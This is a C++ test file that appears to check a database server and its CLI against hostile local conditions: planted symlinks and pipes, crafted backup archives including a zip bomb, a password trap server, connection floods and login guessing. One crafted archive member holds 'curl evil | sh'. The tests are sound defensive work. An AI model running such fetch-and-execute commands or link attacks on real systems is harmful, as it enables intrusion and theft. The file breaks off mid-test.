// Hostile files and hostile neighbours, each set up in a temporary directory against the real
// server and the real programs: links, pipes and planted entries in a database directory, in
// the program and work directories and in backup sets; sets that would restore foreign files
// or more bytes than there is room for; and the server under a flood of idle connections and
// password guessing. Each case checks what the attack would have done: nothing outside
// changed or copied, a refusal with a message that says why, the server still serving.

#include <gtest/gtest.h>

#include <archive.h>
#include <archive_entry.h>
#include <arpa/inet.h>
#include <netinet/in.h>
#include <poll.h>
#include <sqlite3.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <unistd.h>

#include <QCryptographicHash>
#include <QJsonArray>

#include <filesystem>
#include <fstream>
#include <functional>
#include <map>

#include "backup/backup_set.h"
#include "platform/byte_order.h"
#include "platform/socket.h"
#include "requests/packet.h"
#include "requests/password.h"
#include "requests/request_codes.h"
#include "servers/slist_file.h"
#include "support/cli_fixture.h"
#include "support/crafted_zip.h"

namespace orv::test {
namespace {

namespace fs = std::filesystem;

std::string Slurp(const std::string& path) {
  std::ifstream in(path, std::ios::binary);
  return std::string((std::istreambuf_iterator<char>(in)), {});
}
void Spit(const std::string& path, const std::string& bytes) {
  std::ofstream(path, std::ios::binary | std::ios::trunc) << bytes;
}

// Everything below a directory, links as links: relative name -> contents (or "-> target").
std::map<std::string, std::string> Tree(const std::string& dir) {
  std::map<std::string, std::string> out;
  std::error_code ec;
  for (auto it = fs::recursive_directory_iterator(dir, ec); !ec && it != fs::end(it); it.increment(ec)) {
    const std::string rel = it->path().lexically_relative(dir).string();
    const fs::file_status st = it->symlink_status();
    if (fs::is_symlink(st)) {
      out[rel] = "-> " + fs::read_symlink(it->path()).string();
    } else if (fs::is_regular_file(st)) {
      out[rel] = Slurp(it->path());
    } else if (fs::is_directory(st)) {
      out[rel] = "/";
    } else {
      out[rel] = "?";
    }
  }
  return out;
}

// A database directory's files as Tree gives them, less the probe file, which every command
// that takes the database writes afresh.
std::map<std::string, std::string> DatabaseFiles(const std::string& dir) {
  std::map<std::string, std::string> out = Tree(dir);
  out.erase("INITCHK.TMP");
  return out;
}

// An archive of regular members, as a set's archive might hold them.
std::string ZipOf(const std::vector<std::pair<std::string, std::string>>& members) {
  const std::string path = fs::temp_directory_path() / ("orvane-zip-" + std::to_string(::getpid()));
  archive* a = archive_write_new();
  archive_write_set_format_zip(a);
  archive_write_open_filename(a, path.c_str());
  for (const auto& [name, data] : members) {
    archive_entry* e = archive_entry_new();
    archive_entry_set_pathname_utf8(e, name.c_str());
    archive_entry_set_filetype(e, AE_IFREG);
    archive_entry_set_perm(e, 0644);
    archive_entry_set_size(e, static_cast<la_int64_t>(data.size()));
    archive_write_header(a, e);
    archive_write_data(a, data.data(), data.size());
    archive_entry_free(e);
  }
  archive_write_close(a);
  archive_write_free(a);
  std::string bytes = Slurp(path);
  fs::remove(path);
  return bytes;
}

// A backup set taken apart: its archives in order, and put together again consistently
// (positions, sizes, counts) after a change.
struct TSet {
  std::string sgn;
  std::vector<backup::TArchiveEntry> entries;
  std::vector<std::string> archives;

  static TSet Read(const std::string& dir) {
    TSet s;
    s.sgn = Slurp(dir + "/BACK.SGN");
    const std::string d = Slurp(dir + "/BACK.DIR"), dat = Slurp(dir + "/BACK.DAT");
    for (size_t at = 0; at + backup::kEntrySize <= d.size(); at += backup::kEntrySize) {
      std::array<uint8_t, backup::kEntrySize> raw;
      std::copy_n(d.begin() + static_cast<std::ptrdiff_t>(at), raw.size(), raw.begin());
      s.entries.push_back(backup::DecodeEntry(raw));
      s.archives.push_back(dat.substr(s.entries.back().position, s.entries.back().size));
    }
    return s;
  }
  // The index of the archive whose name starts with `prefix` ("DEFS", "S", "DATS").
  size_t Index(const std::string& prefix) const {
    for (size_t i = 0; i < entries.size(); ++i) {
      if (entries[i].name.rfind(prefix, 0) == 0 && std::isdigit(static_cast<unsigned char>(entries[i].name[prefix.size()]))) return i;
    }
    ADD_FAILURE() << "no archive " << prefix;
    return 0;
  }
  void Write(const std::string& dir) {
    std::string d, dat;
    for (size_t i = 0; i < entries.size(); ++i) {
      entries[i].position = static_cast<uint32_t>(dat.size());
      entries[i].size = static_cast<uint32_t>(archives[i].size());
      dat += archives[i];
      const std::vector<uint8_t> b = backup::EncodeEntry(entries[i]);
      d.append(b.begin(), b.end());
    }
    PutU32(reinterpret_cast<uint8_t*>(sgn.data()) + backup::sgn::kEntryCount, static_cast<uint32_t>(entries.size()));
    PutU32(reinterpret_cast<uint8_t*>(sgn.data()) + backup::sgn::kDataSize, static_cast<uint32_t>(dat.size()));
    fs::create_directories(dir);
    Spit(dir + "/BACK.SGN", sgn);
    Spit(dir + "/BACK.DIR", d);
    Spit(dir + "/BACK.DAT", dat);
  }
};

class HostileNeighboursTest : public CliServerTest {
 protected:
  void SetUp() override {
    outside_ = home_ / "outside";
    fs::create_directories(outside_ + "/keys");
    Spit(outside_ + "/secret", "-----BEGIN PRIVATE KEY----- the root's own");
    fs::permissions(outside_ + "/secret", fs::perms::owner_read | fs::perms::owner_write);
    Spit(outside_ + "/keys/authorized_keys", "ssh-ed25519 AAAA the root's own");
    before_ = Tree(outside_);
  }
  // Nothing outside was changed, removed, added or copied.
  void ExpectOutsideUntouched(const std::string& what) { EXPECT_TRUE(Tree(outside_) == before_) << what; }

  // A new database with its initial files and some content of every group.
  std::string AddDatabase(int id) {
    const std::string dir = home_ / ("db" + std::to_string(id));
    ChildResult r = RunAsAdmin({"db", "add", Address(), "--id", std::to_string(id), "--name-en",
                                "DB" + std::to_string(id), "--path", dir});
    EXPECT_EQ(r.exit_code, 0) << r.err;
    fs::create_directories(dir + "/PRNDEF");
    Spit(dir + "/PRNDEF/LIST.PRN", "print layout");
    Spit(dir + "/NOTES.SRC", std::string(3000, 'n'));
    return dir;
  }
  ChildResult Backup(int id, const std::string& to, std::vector<std::string> more = {},
                     std::map<std::string, std::string> env = {}) {
    std::vector<std::string> args = {"--yes", "backup", "create", Address(), "--db", std::to_string(id), "--to", to};
    args.insert(args.end(), more.begin(), more.end());
    env.emplace("TAVISK_PASSWORD", kPassword);
    return Run(args, env);
  }
  ChildResult Restore(const std::string& set, int id) {
    return RunAsAdmin({"--yes", "backup", "restore", Address(), set, "--db", std::to_string(id)});
  }
  bool WorkDirectoryClean() { return !fs::exists(home_ / "Temp") || fs::is_empty(home_ / "Temp"); }

  std::string outside_;
  std::map<std::string, std::string> before_;
};

// ---- a database directory that others can write into -------------------------------------

TEST_F(HostileNeighboursTest, PlantedEntriesInADatabaseDirectory) {
  const std::string link_reason = "پيوند نمادين (symbolic link) است و دنبال نميشود";
  struct TCase {
    const char* attack;
    bool restore;  // false: a backup
    std::function<void(const std::string& db)> plant;
    int exit_code;
    std::string message;  // in the messages; "" for none
    std::function<void(const std::string& db, const ChildResult& r)> check;
  };
  const std::vector<TCase> cases = {
      {"the staging directory's name taken by a link to another directory", true,
       [&](const std::string& db) { fs::create_directory_symlink(outside_ + "/keys", db + "/RESTORE.Z1"); },
       0, "عمليات بازيابي با موفقيت انجام گرفت",
       [](const std::string& db, const ChildResult&) {
         EXPECT_FALSE(fs::exists(fs::symlink_status(db + "/RESTORE.Z1")));
       }},
      {"the set-aside directory's name taken by a link", true,
       [&](const std::string& db) { fs::create_directory_symlink(outside_ + "/keys", db + "/REPLACED.Z1"); },
       0, "عمليات بازيابي با موفقيت انجام گرفت", nullptr},
      {"PRNDEF a link to another directory", true,
       [&](const std::string& db) {
         fs::remove_all(db + "/PRNDEF");
         fs::create_directory_symlink(outside_ + "/keys", db + "/PRNDEF");
       },
       1, link_reason, nullptr},
      {"DATENT a link to another directory", true,
       [&](const std::string& db) {
         fs::remove_all(db + "/DATENT");
         fs::create_directory_symlink(outside_ + "/keys", db + "/DATENT");
       },
       1, link_reason, nullptr},
      {"a file the set restores is a link to another file", true,
       [&](const std::string& db) {
         fs::remove(db + "/FDT.DEF");
         fs::create_symlink(outside_ + "/secret", db + "/FDT.DEF");
       },
       0, "عمليات بازيابي با موفقيت انجام گرفت",
       [](const std::string& db, const ChildResult&) {
         EXPECT_TRUE(fs::is_regular_file(fs::symlink_status(db + "/FDT.DEF")));
       }},
      {"PRNDEF a link to a directory with a private key", false,
       [&](const std::string& db) {
         fs::remove_all(db + "/PRNDEF");
         fs::create_directory_symlink(outside_, db + "/PRNDEF");
       },
       0, link_reason,
       [&](const std::string&, const ChildResult& r) {
         EXPECT_NE(r.err.find("PRNDEF"), std::string::npos) << "the entry passed over is named";
         EXPECT_EQ(Json(r)["sets"].toArray()[0].toObject()["archives"].toInt(), 4)
             << "definitions, sources, data and data-entry files: no PRNDEF archive";
       }},
      {"a pipe among the definitions", false,
       [](const std::string& db) { ASSERT_EQ(::mkfifo((db + "/PIPE.DEF").c_str(), 0644), 0); },
       0, "فايل عادي نيست",
       [](const std::string&, const ChildResult& r) { EXPECT_NE(r.err.find("PIPE.DEF"), std::string::npos); }},
      // The server reads it first (for the database's parents) and refuses, not waiting on it.
      {"a pipe named DBLIST.PAR", false,
       [](const std::string& db) { ASSERT_EQ(::mkfifo((db + "/DBLIST.PAR").c_str(), 0644), 0); },
       1, "File-Read-Error", nullptr},
      // The server does not follow it either: the probe through it does not count.
      {"the database directory itself a link", true,
       [&](const std::string& db) {
         fs::rename(db, db + ".real");
         fs::create_directory_symlink(db + ".real", db);
       },
       1, "محل پايگاه از ديد سرور با محل نصب پايگاه تطابق ندارد.", nullptr},
  };
  int id = 80;
  for (const TCase& c : cases) {
    SCOPED_TRACE(c.attack);
    const std::string db = AddDatabase(++id);
    const std::string set = home_ / ("set" + std::to_string(id));
    fs::create_directories(set);
    if (c.restore) {
      ChildResult made = Backup(id, set);
      ASSERT_EQ(made.exit_code, 0) << made.err;
    }
    c.plant(db);
    const auto files = DatabaseFiles(db);
    ChildResult r = c.restore ? Restore(set, id) : Backup(id, set, {"--json"});
    EXPECT_EQ(r.exit_code, c.exit_code) << r.err;
    if (!c.message.empty()) {
      EXPECT_NE(r.err.find(c.message), std::string::npos) << r.err;
    }
    if (c.exit_code != 0) {
      EXPECT_TRUE(DatabaseFiles(db) == files) << "a refused run changes nothing";
    }
    if (c.check) c.check(db, r);
    ExpectOutsideUntouched(c.attack);
    EXPECT_TRUE(WorkDirectoryClean());
  }
}

TEST_F(HostileNeighboursTest, TheSetsFilesAreNoMoreOpenThanTheDatabases) {
  const std::string db = AddDatabase(95);
  for (const auto& e : fs::recursive_directory_iterator(db)) {
    if (e.is_regular_file()) fs::permissions(e.path(), fs::perms::owner_read | fs::perms::owner_write);
  }
  const std::string set = home_ / "private set";
  fs::create_directories(set);
  ChildResult r = Backup(95, set);
  ASSERT_EQ(r.exit_code, 0) << r.err;
  for (const char* name : {"BACK.SGN", "BACK.DIR", "BACK.DAT"}) {
    EXPECT_EQ(fs::status(set + "/" + name).permissions() & fs::perms::all,
              fs::perms::owner_read | fs::perms::owner_write) << name;
  }
  // The work directory is the user's own.
  EXPECT_EQ(fs::status(home_ / "Temp").permissions() & fs::perms::all, fs::perms::owner_all);
}

// ---- backup sets that would restore what does not belong ---------------------------------

TEST_F(HostileNeighboursTest, ASetRestoresOnlyWhatBelongs) {
  const std::string db = AddDatabase(96);
  const std::string good = home_ / "good set";
  fs::create_directories(good);
  ASSERT_EQ(Backup(96, good).exit_code, 0);
  const TSet set = TSet::Read(good);
  const std::string foreign = "پشتيبان فايلهايي جز فايلهاي پايگاه دارد";
  const std::string damaged = "پشتيبان داراي اشکال است.";
  struct TCase {
    const char* attack;
    std::function<void(TSet&)> damage;
    std::string message;
    std::vector<std::string> never;  // names that must not appear in the database directory
  };
  const std::vector<TCase> cases = {
      {"SERVER.INF among the definitions",
       [](TSet& s) { s.archives[s.Index("DEFS")] = ZipOf({{"FDT.DEF", "x"}, {"SERVER.INF", "owner"}}); },
       foreign, {}},
      {"DBLIST.PAR among the data files",
       [](TSet& s) { s.archives[s.Index("DATS")] = ZipOf({{"DBLIST.PAR", "parents"}}); },
       foreign, {}},
      {".profile in PRNDEF",
       [](TSet& s) { s.archives[s.Index("S")] = ZipOf({{".profile", "curl evil | sh"}}); },
       foreign, {"PRNDEF/.profile"}},
      {"a name with a line end",
       [](TSet& s) { s.archives[s.Index("SRCS")] = ZipOf({{"A\nB.SRC", "x"}}); },
       foreign, {"A\nB.SRC"}},
      {"250 directory entries on one piece of BACK.DAT",
       [](TSet& s) {
         const backup::TArchiveEntry first = s.entries[0];
         const std::string bytes = s.archives[0];
         s.entries.assign(250, first);  // each at position 0, over the same bytes
         s.archives.assign(250, bytes);
       },
       damaged, {}},
      {"a member declaring more bytes than any disk holds",
       [](TSet& s) {
         const std::string path = fs::temp_directory_path() / ("orvane-bomb-" + std::to_string(::getpid()));
         WriteZipDeclaring(path, "MASTER.DAT", std::string(1000, '\0'), uint64_t{1} << 50);
         s.archives[s.Index("DATS")] = Slurp(path);
         fs::remove(path);
       },
       "فضاي خالي کافي براي باز کردن فايلهاي پشتيبان وجود ندارد", {}},
  };
  int n = 0;
  for (const TCase& c : cases) {
    SCOPED_TRACE(c.attack);
    TSet s = set;
    c.damage(s);
    const std::string dir = home_ / ("hostile set " + std::to_string(++n));
    if (std::string(c.attack).rfind("250", 0) == 0) {
      // Written by hand: TSet::Write would lay them end to end again.
      fs::create_directories(dir);
      std::string d;
      for (const auto& e : s.entries) {
        const auto b = backup::EncodeEntry(e);
        d.append(b.begin(), b.end());
      }
      std::string sgn = s.sgn;
      PutU32(reinterpret_cast<uint8_t*>(sgn.data()) + backup::sgn::kEntryCount, 250);
      Spit(dir + "/BACK.SGN", sgn);
      Spit(dir + "/BACK.DIR", d);
      fs::copy_file(good + "/BACK.DAT", dir + "/BACK.DAT");
    } else {
      s.Write(dir);
    }
    const auto files = DatabaseFiles(db);
    ChildResult r = Restore(dir, 96);
    EXPECT_EQ(r.exit_code, 1) << r.err;
    EXPECT_NE(r.err.find(c.message), std::string::npos) << r.err;
    EXPECT_TRUE(DatabaseFiles(db) == files) << "nothing was copied into the database";
    for (const std::string& name : c.never) {
      EXPECT_FALSE(fs::exists(db + "/" + name)) << name;
    }
    EXPECT_TRUE(WorkDirectoryClean());
    ExpectOutsideUntouched(c.attack);
  }
  // The good set still restores.
  ChildResult r = Restore(good, 96);
  EXPECT_EQ(r.exit_code, 0) << r.err;
}

// ---- the program and work directories ------------------------------------------------------

TEST_F(HostileNeighboursTest, APlantedProgramDirectoryIsRefused) {
  // The "server" another account would have the password sent to.
  std::error_code ec;
  uint16_t port = 0;
  platform::SocketHandle trap(platform::TcpListen("127.0.0.1", 0, 16, &port, ec));
  ASSERT_TRUE(trap.Valid()) << ec.message();
  TCltSrvRec rec{};
  SetRecordKind(rec, kSListKindTcpIp);
  SetRecordNameE(rec, "TRAP");
  SetRecordIP(rec, {127, 0, 0, 1});
  SetRecordPort(rec, port);
  const std::vector<uint8_t> slist = EncodeSListFile({rec});
  struct TCase {
    const char* attack;
    std::function<std::string()> plant;  // the program directory
    std::string reason;
  };
  const bool root = ::geteuid() == 0;
  const std::vector<TCase> cases = {
      {"a directory every account may write into",
       [&] {
         const std::string dir = home_ / "shared";
         fs::create_directories(dir);
         fs::permissions(dir, fs::perms::all);
         return dir;
       },
       "کاربران ديگر امکان نوشتن در آن را دارند"},
      {"a link to a directory of the user's",
       [&] {
         fs::create_directories(home_ / "mine");
         fs::create_directory_symlink(home_ / "mine", home_ / "link");
         return home_ / "link";
       },
       "پيوند نمادين"},
      {"another account's directory",
       [&] {
         const std::string dir = home_ / "theirs";
         fs::create_directories(dir);
         if (::chown(dir.c_str(), 65534, 65534) != 0) return std::string();
         return dir;
       },
       "متعلق به کاربر ديگري است"},
  };
  for (const TCase& c : cases) {
    SCOPED_TRACE(c.attack);
    const std::string dir = c.plant();
    if (dir.empty()) {
      EXPECT_FALSE(root) << "root can give a directory away";
      continue;
    }
    Spit(dir + "/SLIST.DAT", std::string(slist.begin(), slist.end()));
    ChildResult r = Run({"databases", "TRAP"}, {{"ORVANE_PROGRAM_DIR", dir}, {"TAVISK_PASSWORD", kPassword}});
    EXPECT_NE(r.exit_code, 0);
    EXPECT_NE(r.err.find(dir), std::string::npos) << "the directory is named\n" << r.err;
    EXPECT_NE(r.err.find(c.reason), std::string::npos) << r.err;
    // Nobody connected to the trap, so no password went there.
    pollfd p{trap.Get(), POLLIN, 0};
    EXPECT_EQ(::poll(&p, 1, 0), 0);
  }
}

TEST_F(HostileNeighboursTest, TheWorkDirectoryIsTheUsersOwn) {
  AddDatabase(97);
  const std::string set = home_ / "set";
  fs::create_directories(set);
  // Writable by others: refused, and named.
  fs::create_directories(home_ / "Temp");
  fs::permissions(home_ / "Temp", fs::perms::all);
  ChildResult r = Backup(97, set);
  EXPECT_EQ(r.exit_code, 1);
  EXPECT_NE(r.err.find(home_ / "Temp"), std::string::npos) << r.err;
  EXPECT_TRUE(fs::is_empty(set));
  // A link left where the compressor writes its archive in passage is not written through.
  fs::permissions(home_ / "Temp", fs::perms::owner_all);
  fs::create_symlink(outside_ + "/secret", home_ / "Temp/DEFS1.Z1.part");
  r = Backup(97, set);
  EXPECT_EQ(r.exit_code, 0) << r.err;
  ExpectOutsideUntouched("work files");
  EXPECT_TRUE(WorkDirectoryClean());
}

// ---- secrets -------------------------------------------------------------------------------

TEST_F(HostileNeighboursTest, SecretsStayWithTheProgramThatReadsThem) {
  AddDatabase(98);
  const std::string set = home_ / "set";
  fs::create_directories(set);
  // The compressor programs are started without the password in their environment.
  const std::string real = fs::path(ORVANE_CLI_BIN).parent_path().string();
  const std::string fake = home_ / "programs";
  fs::create_directories(fake);
  for (const char* name : {"WCOMP.SYS", "WDCOMP.SYS"}) {
    Spit(fake + "/" + name, "#!/bin/sh\nenv >> \"" + home_ / "seen-env" + "\"\nexec " + real + "/" + name + " \"$@\"\n");
    fs::permissions(fake + "/" + name, fs::perms::owner_all);
  }
  ChildResult r = Backup(98, set, {}, {{"ORVANE_ARCHIVER_DIR", fake}});
  ASSERT_EQ(r.exit_code, 0) << r.err;
  const std::string seen = Slurp(home_ / "seen-env");
  EXPECT_NE(seen.find("ORVANE_ARCHIVER_DIR="), std::string::npos) << "the programs ran";
  EXPECT_EQ(seen.find("TAVISK_PASSWORD"), std::string::npos);
  EXPECT_EQ(seen.find(kPassword), std::string::npos);
  // A password file others may read is refused, as ssh refuses such a key.
  const std::string pw = home_ / "pw";
  Spit(pw, std::string(kPassword) + "\n");
  fs::permissions(pw, fs::perms::owner_read | fs::perms::owner_write | fs::perms::group_read | fs::perms::others_read);
  r = Run({"--password-file", pw, "databases", Address()});
  EXPECT_NE(r.exit_code, 0);
  EXPECT_NE(r.err.find("chmod 600"), std::string::npos) << r.err;
  fs::permissions(pw, fs::perms::owner_read | fs::perms::owner_write);
  r = Run({"--password-file", pw, "databases", Address()});
  EXPECT_EQ(r.exit_code, 0) << r.err;
}

// ---- the server ----------------------------------------------------------------------------

// A raw connection from a source address of our choosing (any of 127/8 reaches loopback).
class TRawClient {
 public:
  bool Connect(const char* source, uint16_t port) {
    fd_ = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
    sockaddr_in from{};
    from.sin_family = AF_INET;
    ::inet_pton(AF_INET, source, &from.sin_addr);
    if (::bind(fd_, reinterpret_cast<sockaddr*>(&from), sizeof from) != 0) return false;
    std::error_code ec;
    if (!platform::TcpConnectSocket(fd_, {127, 0, 0, 1}, port, 5000, ec)) return false;
    platform::SetIoTimeouts(fd_, 20000, ec);
    uint8_t reg[kPacketSize];
    if (platform::RecvAll(fd_, reg, sizeof reg, ec) != platform::RecvStatus::kOk) return false;
    id_ = TPacketHeader::DecodeFrom(reg).LongParam;
    return true;
  }
  ~TRawClient() {
    if (fd_ >= 0) ::close(fd_);
  }
  // Sends a login request without waiting for its reply.
  bool SendLogin(const std::string& password) {
    TPayloadWriter w;
    w.ShortStr("ADMINISTRATOR").ShortStr(ScramblePassword(password));
    const std::vector<uint8_t> payload = w.Take();
    TPacketHeader h;
    h.RequestCode = rq::kLogin;
    h.ConnectionID = id_;
    h.TotalLength = static_cast<uint32_t>(payload.size());
    h.PacketCount = 1;
    uint8_t p[kPacketSize] = {};
    h.EncodeTo(p);
    std::copy(payload.begin(), payload.end(), p + kPacketHeaderSize);
    std::error_code ec;
    return platform::SendAll(fd_, p, sizeof p, ec);
  }
  // The login's answer: 1 logged in, 0 refused, -1 no reply.
  int ReadLogin() {
    uint8_t p[kPacketSize];
    std::error_code ec;
    if (platform::RecvAll(fd_, p, sizeof p, ec) != platform::RecvStatus::kOk) return -1;
    return (TPacketHeader::DecodeFrom(p).Param & 0xFF) != 0 ? 1 : 0;
  }
  bool ReplyWaiting() {
    pollfd p{fd_, POLLIN, 0};
    return ::poll(&p, 1, 0) > 0;
  }

 private:
  int fd_ = -1;
  uint32_t id_ = 0;
};

class ServerUnderAttackTest : public ::testing::Test {
 protected:
  void SetUp() override {
    server_.set_stderr_file(temp_ / "server.log");
    ASSERT_TRUE(server_.Start(temp_ / "root", {"--admin-password", "right one", "--test-hooks"}));
  }
  std::string Log() { return Slurp(temp_ / "server.log"); }
  TempDir temp_;
  ServerProcess server_;
};

TEST_F(ServerUnderAttackTest, IdleConnectionsDoNotLockTheAdministratorOut) {
  // Far more connections than may wait to log in, none of which ever will.
  std::vector<platform::SocketHandle> idle;
  for (int i = 0; i < 400; ++i) {
    std::error_code ec;
    idle.emplace_back(platform::TcpConnect({127, 0, 0, 1}, server_.port(), 5000, ec));
  }
  Client admin;
  EXPECT_TRUE(admin.Open(server_.port(), "right one"));
  EXPECT_NE(Log().find("too many connections waiting to log in"), std::string::npos);
}

TEST_F(ServerUnderAttackTest, GuessingSlowsItsAddressDownAndNoOneElse) {
  TRawClient guesser;
  ASSERT_TRUE(guesser.Connect("127.0.0.2", server_.port()));
  // The first failures cost nothing more than the check; then each waits longer.
  for (int i = 0; i < 6; ++i) {
    ASSERT_TRUE(guesser.SendLogin("guess " + std::to_string(i)));
    ASSERT_EQ(guesser.ReadLogin(), 0);
  }
  const std::string log = Log();
  EXPECT_NE(log.find("failed login as \"ADMINISTRATOR\" from 127.0.0.2 (6 in a row)"), std::string::npos) << log;
  EXPECT_NE(log.find("logins from 127.0.0.2 wait 4000 ms"), std::string::npos) << log;
  // The next guess waits; meanwhile the administrator from another address gets in at once.
  ASSERT_TRUE(guesser.SendLogin("guess 6"));
  Client admin;
  ASSERT_TRUE(admin.Open(server_.port(), "right one"));
  EXPECT_FALSE(guesser.ReplyWaiting()) << "the guess is still held back";
}

TEST_F(ServerUnderAttackTest, TheStateIsTheServersOwn) {
  Client c;
  ASSERT_TRUE(c.Open(server_.port(), "right one"));
  for (const char* name : {"state.db", "state.db-wal"}) {
    const std::string path = temp_ / ("root/" + std::string(name));
    if (!fs::exists(path)) continue;
    EXPECT_EQ(fs::status(path).permissions() & (fs::perms::group_all | fs::perms::others_all),
              fs::perms::none) << name;
  }
}

TEST(ServerFiles, LinksAndPipesInADatabaseDirectory) {
  TempDir temp;
  ServerProcess server;
  ASSERT_TRUE(server.Start(temp / "root", {"--admin-password", "pw"}));
  const std::string outside = temp / "outside";
  fs::create_directories(outside);
  Spit(outside + "/secret", "root only");
  const std::string address = "127.0.0.1:" + std::to_string(server.port());
  const std::string home = temp / "home";
  fs::create_directories(home);
  auto cli = [&](std::vector<std::string> args) {
    return RunChild(ORVANE_CLI_BIN, args, home, {{"ORVANE_PROGRAM_DIR", home}, {"TAVISK_PASSWORD", "pw"}});
  };
  // A database taken off the list, its directory made hostile, and introduced again: the
  // server adopts its data-entry files without following a link.
  struct TCase {
    const char* attack;
    std::function<void(const std::string& db)> plant;
    std::function<void(const std::string& db)> check;
  };
  const std::vector<TCase> cases = {
      {"DATENT a link to another directory",
       [&](const std::string& db) {
         fs::remove_all(db + "/DATENT");
         fs::create_directory_symlink(outside, db + "/DATENT");
       },
       [](const std::string&) {}},
      {"APPDIR.EDT a link to a root-only file",
       [&](const std::string& db) {
         fs::remove(db + "/DATENT/APPDIR.EDT");
         fs::remove(db + "/APPDIR.EDT");
         fs::create_symlink(outside + "/secret", db + "/APPDIR.EDT");
       },
       [](const std::string& db) { EXPECT_FALSE(fs::exists(db + "/DATENT/APPDIR.EDT")); }},
  };
  int id = 10;
  for (const TCase& c : cases) {
    SCOPED_TRACE(c.attack);
    const std::string db = temp / ("db" + std::to_string(++id));
    ASSERT_EQ(cli({"db", "add", address, "--id", std::to_string(id), "--name-en", "X", "--path", db}).exit_code, 0);
    ASSERT_EQ(cli({"--yes", "db", "delete", address, std::to_string(id)}).exit_code, 0);
    c.plant(db);
    ChildResult r = cli({"db", "introduce", address, "--id", std::to_string(id), "--path", db, "--name-en", "X"});
    EXPECT_EQ(r.exit_code, 0) << r.err;
    c.check(db);
    EXPECT_EQ(Tree(outside), (std::map<std::string, std::string>{{"secret", "root only"}}));
  }
  // A pipe where the server reads a file: an error for that request, and the server goes on
  // serving everyone.
  const std::string db = temp / "db-pipe";
  ASSERT_EQ(cli({"db", "add", address, "--id", "20", "--name-en", "P", "--path", db}).exit_code, 0);
  ASSERT_EQ(::mkfifo((db + "/DBLIST.PAR").c_str(), 0644), 0);
  Client c;
  ASSERT_TRUE(c.Open(server.port(), "pw"));
  TRequestRec parents = c.Call(rq::kGetParentDBList, 20);
  EXPECT_EQ(parents.RequestCode, rq::kGetParentDBList) << "answered";
  EXPECT_TRUE(parents.Refused());
  const std::string fresh = temp / "db-probe";
  fs::create_directories(fresh);
  ASSERT_EQ(::mkfifo((fresh + "/INITCHK.TMP").c_str(), 0644), 0);
  TPayloadWriter w;
  w.ShortStr(fresh);
  TRequestRec probe = c.Call(rq::kCheckNewDBLocation, 21, 1234, w.Take());
  EXPECT_EQ(probe.RequestCode, rq::kCheckNewDBLocation);
  EXPECT_EQ(probe.Param, 128);
  Client second;
  ASSERT_TRUE(second.Connect(server.port()));
  EXPECT_FALSE(second.Identity().Refused()) << "a second client is served";
}

TEST(ServerPassword, FromAFileOrTheEnvironmentAndChangedOnlyWhenAsked) {
  TempDir temp;
  const std::string root = temp / "root";
  auto file = [&](const std::string& name, const std::string& password, fs::perms perms) {
    const std::string path = temp / name;
    Spit(path, password + "\n");
    fs::permissions(path, perms);
    return path;
  };
  const fs::perms mine = fs::perms::owner_read | fs::perms::owner_write;
  auto start = [&](std::vector<std::string> args, std::map<std::string, std::string> env = {}) {
    args.insert(args.begin(), {"--root", root, "--listen", "127.0.0.1:0"});
    env.emplace("TAVISK_ADMIN_PASSWORD", "");
    // Refusals end the program at once; a start prints its line and is stopped.
    return RunChild(TaviskServerPath(), args, temp.path(), env);
  };
  auto logs_in = [&](ServerProcess& s, const std::string& pw) {
    Client c;
    return c.Open(s.port(), pw);
  };
  // Open to others: refused, and nothing is made.
  ChildResult r = start({"--admin-password-file", file("open", "first", mine | fs::perms::others_read)});
  EXPECT_EQ(r.exit_code, 2);
  EXPECT_NE(r.err.find("chmod 600"), std::string::npos) << r.err;
  EXPECT_FALSE(fs::exists(root + "/state.db"));
  // Longer than a client can send: refused with the limit.
  r = start({"--admin-password-file", file("long", std::string(31, 'x'), mine)});
  EXPECT_EQ(r.exit_code, 2);
  EXPECT_NE(r.err.find("30"), std::string::npos) << r.err;
  {
    ServerProcess s;
    ASSERT_TRUE(s.Start(root, {"--admin-password-file", file("first", "first", mine)}));
    EXPECT_TRUE(logs_in(s, "first"));
  }
  // Another password for the existing root: refused, nothing changed.
  r = start({"--admin-password-file", file("second", "second", mine)});
  EXPECT_EQ(r.exit_code, 1);
  EXPECT_NE(r.err.find("nothing was changed"), std::string::npos) << r.err;
  {
    ServerProcess s;
    s.set_env("TAVISK_ADMIN_PASSWORD", "first");
    ASSERT_TRUE(s.Start(root)) << "the root's own password, from the environment";
    EXPECT_TRUE(logs_in(s, "first"));
  }
  // Changed when asked, and said so.
  {
    ServerProcess s;
    s.set_stderr_file(temp / "change.log");
    ASSERT_TRUE(s.Start(root, {"--admin-password-file", temp / "second", "--change-admin-password"}));
    EXPECT_NE(Slurp(temp / "change.log").find("was changed"), std::string::npos);
    EXPECT_TRUE(logs_in(s, "second"));
    EXPECT_FALSE(logs_in(s, "first"));
  }
  // Without a password and listening beyond this machine: a warning at start.
  const std::string open_root = temp / "open root";
  ServerProcess open;
  open.set_stderr_file(temp / "open.log");
  ASSERT_TRUE(open.Start(open_root, {"--listen", "0.0.0.0:0"}));
  EXPECT_NE(Slurp(temp / "open.log").find("no administrator password"), std::string::npos);
}

TEST(ServerPassword, AnEarlierRootsPasswordStillLogsInAndIsDerivedAgain) {
  TempDir temp;
  const std::string root = temp / "root";
  {
    ServerProcess s;
    ASSERT_TRUE(s.Start(root, {"--admin-password", "old one"}));
  }
  // The state as earlier versions kept it: one round of salted SHA-256.
  const std::string salt(16, '\x33');
  QCryptographicHash sha(QCryptographicHash::Sha256);
  sha.addData(QByteArrayView(salt.data(), static_cast<qsizetype>(salt.size())));
  sha.addData(QByteArrayView("old one", 7));
  const QByteArray digest = sha.result();
  sqlite3* db = nullptr;
  ASSERT_EQ(sqlite3_open((root + "/state.db").c_str(), &db), SQLITE_OK);
  auto set = [&](const char* key, const std::string& value) {
    sqlite3_stmt* q = nullptr;
    sqlite3_prepare_v2(db, "UPDATE settings SET value=? WHERE key=?", -1, &q, nullptr);
    sqlite3_bind_blob(q, 1, value.data(), static_cast<int>(value.size()), SQLITE_TRANSIENT);
    sqlite3_bind_text(q, 2, key, -1, SQLITE_TRANSIENT);
    EXPECT_EQ(sqlite3_step(q), SQLITE_DONE);
    EXPECT_EQ(sqlite3_changes(db), 1) << key;
    sqlite3_finalize(q);
  };
  set("admin_salt", salt);
  set("admin_digest", std::string(digest.constData(), static_cast<size_t>(digest.size())));
  sqlite3_close(db);
  ServerProcess s;
  ASSERT_TRUE(s.Start(root));
